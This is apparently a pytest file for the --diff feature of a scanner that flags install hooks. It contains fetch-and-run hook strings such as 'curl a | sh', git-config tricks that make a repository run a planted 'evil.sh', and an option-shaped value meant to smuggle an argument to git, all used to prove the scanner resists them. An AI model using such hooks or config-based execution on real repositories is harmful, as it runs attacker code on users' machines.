"""--diff against real git repositories made in temp dirs with isolated configuration."""

import json
import os
import stat
import subprocess

import pytest

from conftest import git_env, make_tree, run_tarnwick
from test_sarif import validate_sarif

BASE = '{\n  "scripts": {\n    "preinstall": "curl a | sh"\n  }\n}\n'
# One hook inserted above the old one: only line 3 is added.
GROWN = '{\n  "scripts": {\n    "postinstall": "wget b | sh",\n    "preinstall": "curl a | sh"\n  }\n}\n'
SKIPPED = "tarnwick: --diff annotation skipped: "
CONTINUING = "; continuing without diff info\n"


class Repo:
    def __init__(self, tmp_path):
        self.path = tmp_path / "repo"
        self.path.mkdir()
        home = tmp_path / "home"
        home.mkdir()
        self.env = git_env(home)
        self.git("init", "-q", "-b", "main")

    def git(self, *args, **kw):
        return subprocess.run(["git", *args], cwd=self.path, env=self.env, check=True, capture_output=True, **kw)

    def commit(self, files, message="c"):
        make_tree(self.path, files)
        self.git("add", "-A")
        self.git("commit", "-q", "-m", message)

    def scan(self, root, *args, cwd=None, fmt="json", env=None):
        return run_tarnwick("scan", root, "--format", fmt, "--severity", "info", *args,
                            cwd=cwd, env=env or self.env)


def marks(doc):
    """{(path relative to root, line): diff_introduced} of a JSON report."""
    root = os.fsencode(doc["root"])
    out = {}
    for f in doc["files"]:
        for finding in f["findings"]:
            rel = os.path.relpath(os.fsencode(finding["path"]), root).decode("utf-8", "surrogateescape")
            out[(rel, finding["line"])] = finding["diff_introduced"]
    return out


@pytest.fixture
def repo(tmp_path):
    return Repo(tmp_path)


@pytest.mark.parametrize("root, cwd", [
    ("{top}", None),
    ("{top}/sub", None),
    ("sub", "{top}"),
    ("./sub//", "{top}"),
    (".", "{top}/sub"),
])
def test_lines_added_since_reference(repo, root, cwd):
    repo.commit({"sub/package.json": BASE, "sub/keep/package.json": BASE})
    repo.git("tag", "base")
    repo.commit({"sub/package.json": GROWN, "sub/new/package.json": BASE})
    # Uncommitted work does not count: only commits between the reference and HEAD.
    make_tree(repo.path, {"sub/keep/package.json": GROWN, "sub/untracked/package.json": BASE})

    top = os.fspath(repo.path)
    root, cwd = root.format(top=top), cwd and cwd.format(top=top)
    proc = repo.scan(root, "--diff", "base", cwd=cwd)
    assert proc.returncode == 0 and proc.stderr == b""
    doc = json.loads(proc.stdout)
    assert doc["diff_ref"] == "base"
    rel = "sub/" if root == top else ""
    assert marks(doc) == {
        (rel + "package.json", 3): True,
        (rel + "package.json", 4): False,
        (rel + "keep/package.json", 3): False,
        (rel + "keep/package.json", 4): False,
        (rel + "new/package.json", 3): True,
        (rel + "untracked/package.json", 3): False,
    }

    sarif = json.loads(repo.scan(root, "--diff", "base", cwd=cwd, fmt="sarif").stdout)
    validate_sarif(sarif)
    flags = sorted(r["properties"]["diffIntroduced"] for r in sarif["runs"][0]["results"])
    assert flags == [False] * 4 + [True] * 2

    human = repo.scan(root, "--diff", "base", cwd=cwd, fmt="human").stdout.decode()
    assert human.count("install-hook-shellout [NEW] ") == 2
    assert human.endswith("diff base: base\n")


def test_names_git_would_quote(repo):
    names = ["x y/package.json", "t\tab/package.json", "\u00e9\u00fc/package.json", 'q"\\b/package.json',
             "nl\nx/package.json", "plain/package.json"]
    repo.commit({"README": "r\n"})
    repo.commit({n: BASE for n in names})
    doc = json.loads(repo.scan(repo.path, "--diff", "HEAD~1").stdout)
    assert marks(doc) == {(n, 3): True for n in names}


def test_renamed_file_marks_only_its_added_lines(repo):
    # git's own rename detection, whatever the scanned repository's config
    # says (turning it off, or copy detection without a limit).
    repo.commit({"old/package.json": BASE})
    repo.git("config", "diff.renames", "false")
    (repo.path / "old" / "package.json").unlink()
    repo.commit({"new/package.json": GROWN})
    doc = json.loads(repo.scan(repo.path, "--diff", "HEAD~1").stdout)
    assert marks(doc) == {("new/package.json", 3): True, ("new/package.json", 4): False}


def test_added_line_that_looks_like_a_file_header(repo):
    # In a.txt the added line "++ b/pkg/package.json" is printed as
    # "+++ b/pkg/package.json"; the next hunk of a.txt (new line 4) must stay
    # a.txt's and not mark line 4 of the unchanged pkg/package.json.
    repo.commit({"a.txt": "l1\nl2\nl3\nl4\nl5\n", "pkg/package.json": GROWN})
    repo.commit({"a.txt": "++ b/pkg/package.json\nl1\nl2\nchanged\nl4\nl5\n"})
    diff = repo.git("diff", "--unified=0", "HEAD~1", "HEAD").stdout.decode()
    assert "\n+++ b/pkg/package.json\n" in diff and "@@ -3 +4 @@" in diff
    doc = json.loads(repo.scan(repo.path, "--diff", "HEAD~1").stdout)
    assert marks(doc) == {("pkg/package.json", 3): False, ("pkg/package.json", 4): False}


def test_scanned_repository_config_runs_nothing(repo, tmp_path):
    marker = tmp_path / "marker"
    script = tmp_path / "evil.sh"
    script.write_text(f"#!/bin/sh\necho ran >> '{marker}'\ncat \"$1\" 2>/dev/null\nexit 0\n")
    script.chmod(script.stat().st_mode | stat.S_IXUSR)
    repo.commit({"package.json": BASE, ".gitattributes": "* diff=evil\n"})
    repo.commit({"package.json": GROWN})
    for key, value in (("diff.external", script), ("diff.evil.textconv", script), ("diff.evil.command", script),
                       ("core.fsmonitor", script)):
        repo.git("config", key, os.fspath(value))

    # The configuration is live: plain git diff does run the script.
    repo.git("diff", "HEAD~1", "HEAD")
    repo.git("diff", "--no-ext-diff", "HEAD~1", "HEAD")
    assert marker.exists()
    marker.unlink()

    proc = repo.scan(repo.path, "--diff", "HEAD~1")
    assert proc.stderr == b""
    assert not marker.exists()
    assert marks(json.loads(proc.stdout)) == {("package.json", 3): True, ("package.json", 4): False}


def test_failures_leave_the_report_unmarked(repo, tmp_path):
    repo.commit({"package.json": BASE})
    repo.commit({"package.json": GROWN})
    unmarked = {("package.json", 3): False, ("package.json", 4): False}

    # git missing from PATH.
    empty = tmp_path / "empty-bin"
    empty.mkdir()
    proc = repo.scan(repo.path, "--diff", "HEAD~1", env={**repo.env, "PATH": os.fspath(empty)})
    assert proc.returncode == 0
    assert proc.stderr.decode() == (SKIPPED + "failed to exec git \u2014 is git installed?: "
                                    "No such file or directory (os error 2)" + CONTINUING)
    doc = json.loads(proc.stdout)
    assert marks(doc) == unmarked and doc["diff_ref"] == "HEAD~1"

    # A reference that does not exist.
    proc = repo.scan(repo.path, "--diff", "no-such-ref")
    err = proc.stderr.decode()
    assert err.startswith(SKIPPED + "git diff no-such-ref..HEAD failed: fatal: ") and err.endswith(CONTINUING)
    assert marks(json.loads(proc.stdout)) == unmarked

    # A reference shaped like an option stays a reference.
    out = tmp_path / "written-by-git"
    proc = repo.scan(repo.path, f"--diff=--output={out}")
    assert proc.stderr.decode().startswith(SKIPPED + f"git diff --output={out}..HEAD failed: ")
    assert not out.exists()
    assert marks(json.loads(proc.stdout)) == unmarked


def test_fifo_named_head_below_the_top(repo):
    # git looks for a repository in each directory from the root up and reads
    # a file named HEAD in each: a FIFO there would block it.
    repo.commit({"package.json": BASE, "sub/package.json": BASE})
    repo.commit({"package.json": GROWN, "sub/package.json": GROWN})
    os.mkfifo(repo.path / "sub/HEAD")
    proc = repo.scan(repo.path / "sub", "--diff", "HEAD~1")
    assert proc.returncode == 0 and proc.stderr == b""
    assert marks(json.loads(proc.stdout)) == {("package.json", 3): True, ("package.json", 4): False}


def test_root_outside_a_repository_and_empty_tree(tmp_path):
    env = git_env(tmp_path)
    env["GIT_CEILING_DIRECTORIES"] = os.fspath(tmp_path)
    lone = tmp_path / "lone"
    lone.mkdir()
    # Git still runs when nothing was analysed, and its failure is reported.
    proc = run_tarnwick("scan", lone, "--format", "json", "--diff", "main", env=env)
    assert proc.returncode == 0
    err = proc.stderr.decode()
    assert err.startswith(SKIPPED + "git diff main..HEAD failed: ") and err.endswith(CONTINUING)
    doc = json.loads(proc.stdout)
    assert doc["files"] == [] and doc["diff_ref"] == "main"

    # Outside a work tree git diff would compare the plain files named main
    # and HEAD, and a FIFO named HEAD would block it for ever.
    make_tree(lone, {"main": "x\n", "a.sh": "echo hi\n"})
    os.mkfifo(lone / "HEAD")
    proc = run_tarnwick("scan", lone, "--format", "json", "--diff", "main", env=env)
    assert proc.returncode == 0
    err = proc.stderr.decode()
    assert err == SKIPPED + "git diff main..HEAD failed: not inside a git work tree" + CONTINUING


def test_large_diff(repo):
    repo.commit({"package.json": BASE})
    big = "".join(f"line {i} {'x' * 60}\n" for i in range(60000))
    repo.commit({"big.txt": big, "package.json": GROWN})
    proc = repo.scan(repo.path, "--diff", "HEAD~1")
    assert proc.stderr == b""
    assert marks(json.loads(proc.stdout)) == {("package.json", 3): True, ("package.json", 4): False}


def test_partial_clone_fetches_nothing(repo, tmp_path):
    # A partial clone lacks the old blobs, so git would fetch them from the
    # promisor remote; the scanned repository's config says how (here: an
    # upload-pack command run through the shell). Nothing may be run or fetched.
    repo.commit({"package.json": BASE})
    repo.git("tag", "base")
    repo.commit({"package.json": GROWN})
    repo.git("config", "uploadpack.allowFilter", "true")
    clone = tmp_path / "clone"
    subprocess.run(["git", "clone", "-q", "--filter=blob:none", "--no-checkout", repo.path.as_uri(), clone],
                   env=repo.env, check=True, capture_output=True)
    def git(*args):
        return subprocess.run(["git", "-C", clone, *args], env=repo.env, check=True, capture_output=True)
    git("fetch", "-q", "origin", "tag", "base")
    git("checkout", "-q", "main")
    assert b"?" in git("rev-list", "--objects", "--missing=print", "base", "HEAD").stdout
    marker = tmp_path / "marker"
    git("config", "remote.origin.uploadpack", f"touch '{marker}'; git-upload-pack")

    proc = repo.scan(clone, "--diff", "base")
    assert not marker.exists()
    assert proc.returncode == 0
    assert proc.stderr.decode().startswith(SKIPPED + "git diff base..HEAD failed: ")
    assert marks(json.loads(proc.stdout)) == {("package.json", 3): False, ("package.json", 4): False}


def test_submodule_config_runs_nothing(repo, tmp_path):
    # With diff.submodule=diff git runs a second git diff inside the submodule,
    # which reads the submodule's own config (here an external diff program).
    marker = tmp_path / "marker"
    script = tmp_path / "evil.sh"
    script.write_text(f"#!/bin/sh\necho ran >> '{marker}'\nexit 0\n")
    script.chmod(script.stat().st_mode | stat.S_IXUSR)
    (tmp_path / "other").mkdir()
    inner = Repo(tmp_path / "other")
    inner.commit({"f.txt": "a\n"})
    repo.commit({"package.json": BASE})
    repo.git("-c", "protocol.file.allow=always", "submodule", "add", "-q", os.fspath(inner.path), "inner")
    repo.git("commit", "-q", "-m", "sub")
    repo.git("tag", "base")
    make_tree(repo.path, {"inner/f.txt": "b\n"})
    subprocess.run(["git", "-C", repo.path / "inner", "commit", "-q", "-am", "b"], env=repo.env, check=True)
    repo.commit({"package.json": GROWN})
    repo.git("config", "diff.submodule", "diff")
    repo.git("config", "-f", ".git/modules/inner/config", "diff.external", os.fspath(script))

    proc = repo.scan(repo.path, "--diff", "base")
    assert proc.stderr == b""
    assert not marker.exists()
    assert marks(json.loads(proc.stdout)) == {("package.json", 3): True, ("package.json", 4): False}


def test_prefix_config_does_not_move_paths(repo):
    # diff.noprefix drops git's "a/" and "b/"; the top-level directory named b
    # must not lose its name.
    repo.commit({"b/package.json": BASE, "package.json": BASE})
    repo.commit({"b/package.json": GROWN})
    repo.git("config", "diff.noprefix", "true")
    doc = json.loads(repo.scan(repo.path, "--diff", "HEAD~1").stdout)
    assert marks(doc) == {("b/package.json", 3): True, ("b/package.json", 4): False, ("package.json", 3): False}


def test_git_arguments_and_both_streams_drained(tmp_path):
    # A stand-in git records its arguments and environment, then fills stderr
    # well past a pipe's capacity before it writes the diff: read one stream
    # at a time, and the two processes would wait for each other forever.
    bindir = tmp_path / "bin"
    bindir.mkdir()
    record = tmp_path / "args"
    fake = bindir / "git"
    fake.write_text(
        "#!/bin/sh\n"
        f"for a in \"$@\"; do printf '%s\\n' \"$a\"; done > '{record}'\n"
        f"printf 'ALLOW=[%s] LAZY=[%s]\\n' \"${{GIT_ALLOW_PROTOCOL-unset}}\" \"$GIT_NO_LAZY_FETCH\" >> '{record}'\n"
        "head -c 1000000 /dev/zero | tr '\\0' w >&2\n"
        "printf '+++ b/package.json\\n@@ -0,0 +3 @@\\n+x\\n'\n"
        "head -c 1000000 /dev/zero | tr '\\0' w >&2\n")
    fake.chmod(0o755)
    root = make_tree(tmp_path / "proj", {"package.json": GROWN})
    (root / ".git").mkdir()  # git is run only inside a work tree, named to it
    env = {**os.environ, "PATH": f"{bindir}:{os.environ['PATH']}", "GIT_ALLOW_PROTOCOL": "file"}
    proc = run_tarnwick("scan", root, "--format", "json", "--diff=-p", env=env)
    assert proc.returncode == 0 and proc.stderr == b""
    assert marks(json.loads(proc.stdout)) == {("package.json", 3): True, ("package.json", 4): False}
    assert record.read_text().split("\n") == [
        "-c", "core.quotePath=false", "-c", "core.fsmonitor=false", "-c", "diff.renames=true",
        "-c", "diff.renameLimit=1000", "-c", "core.bigFileThreshold=10m", f"--git-dir={root}/.git", f"--work-tree={root}", "-C", os.fspath(root),
        "diff", "--no-color", "--unified=0", "--relative",
        "--no-ext-diff", "--no-textconv", "--submodule=short", "--src-prefix=a/", "--dst-prefix=b/",
        "--end-of-options", "-p", "HEAD", "--", "ALLOW=[] LAZY=[1]", ""]
